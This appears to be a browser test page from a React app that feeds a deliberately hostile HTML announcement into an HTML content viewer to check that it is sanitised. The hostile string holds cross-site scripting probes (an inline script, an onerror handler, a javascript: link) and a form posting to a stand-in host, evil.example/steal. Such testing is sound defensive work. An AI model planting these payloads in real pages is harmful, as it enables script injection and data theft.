// A page of the browser tests only (built in test mode, never a route of the app): the HTML content view
// showing a hostile announcement, with the toast layer to read what a link tap says.
import { createRoot } from 'react-dom/client';
import { installTranslationTable, setCurrentLocale } from '../../src/core/i18n/translate';
import { zhCN } from '../../src/app/translations/zh-cn';
import { HtmlContentView } from '../../src/features/files/html-content-view';
import { toastState } from '../../src/core/feedback/toast';
import { ToastLayer } from '../../src/widgets/overlays/toast-layer';
import '../../src/app/root-app.css';

const hostile = `
<h3 id="headline">系统公告</h3>
<p>本周六凌晨维护。</p>
<script>parent.postMessage({ hostile: 'script' }, '*'); document.body.setAttribute('data-ran', 'script');</script>
<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="parent.postMessage({ hostile: 'onerror' }, '*')">
<p><a id="bad" href="javascript:parent.postMessage({ hostile: 'link' }, '*')">点此领取</a></p>
<form action="https://evil.example/steal"><input name="p" value="x"><button id="send">提交</button></form>
<div style="height: 300px">长内容</div>
`;

const received: unknown[] = [];
window.addEventListener('message', (event: MessageEvent<unknown>) => {
  const data = event.data;
  if (typeof data === 'object' && data !== null && 'hostile' in data)
    received.push((data as { hostile: unknown }).hostile);
  document.body.dataset['hostile'] = received.join(',');
});

installTranslationTable('zh_CN', zhCN);
setCurrentLocale('zh_CN');

const root = document.getElementById('root');
if (root) {
  createRoot(root).render(
    <>
      <HtmlContentView html={hostile} minHeight={10} maxHeight={420} fontSize={15} />
      <ToastLayer state={toastState} />
    </>,
  );
}
